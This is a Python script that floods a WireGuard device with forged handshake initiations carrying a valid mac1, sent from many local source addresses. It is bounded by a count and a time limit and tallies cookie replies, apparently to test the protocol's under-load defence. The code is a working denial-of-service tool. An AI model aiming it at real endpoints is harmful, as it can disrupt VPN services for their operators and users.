#!/usr/bin/env python3
"""Floods a WireGuard device with handshake initiations from many local source addresses.

Each initiation carries a valid mac1 for the device's public key (so the device must look at
it) and nothing valid behind it. Bounded by a count and a time; counts the cookie replies
that come back. Prints one line: sent=N cookie_replies=N other_replies=N seconds=S.

  handshake_flood.py TARGET_IP PORT PUBLIC_KEY_BASE64 FIRST_SOURCE SOURCES COUNT SECONDS
"""
import base64
import errno
import hashlib
import ipaddress
import os
import socket
import struct
import sys
import time


def main():
    target = (sys.argv[1], int(sys.argv[2]))
    public = base64.b64decode(sys.argv[3])
    first = ipaddress.ip_address(sys.argv[4])
    sources, count, seconds = int(sys.argv[5]), int(sys.argv[6]), float(sys.argv[7])
    mac1_key = hashlib.blake2s(b"mac1----" + public).digest()

    socks, messages = [], []
    for i in range(sources):
        s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        s.bind((str(first + i), 0))
        s.setblocking(False)
        socks.append(s)
        # type, sender index, then ephemeral, static and timestamp fields of noise.
        body = struct.pack("<II", 1, 0x20000 + i) + os.urandom(32 + 48 + 28)
        mac1 = hashlib.blake2s(body, digest_size=16, key=mac1_key).digest()
        messages.append(body + mac1 + bytes(16))

    sent = cookies = others = 0

    def drain():
        nonlocal cookies, others
        for s in socks:
            while True:
                try:
                    reply = s.recv(2048)
                except BlockingIOError:
                    break
                if len(reply) == 64 and reply[0] == 3:
                    cookies += 1
                else:
                    others += 1

    start = time.monotonic()
    deadline = start + seconds
    while sent < count and time.monotonic() < deadline:
        for s, m in zip(socks, messages):
            try:
                s.sendto(m, target)
                sent += 1
            except OSError as e:
                if e.errno not in (errno.EAGAIN, errno.ENOBUFS, errno.ECONNREFUSED):
                    raise
        drain()
    elapsed = time.monotonic() - start
    end = time.monotonic() + 1.0
    while time.monotonic() < end:
        drain()
        time.sleep(0.05)
    print(f"sent={sent} cookie_replies={cookies} other_replies={others} seconds={elapsed:.1f}",
          flush=True)


if __name__ == "__main__":
    main()
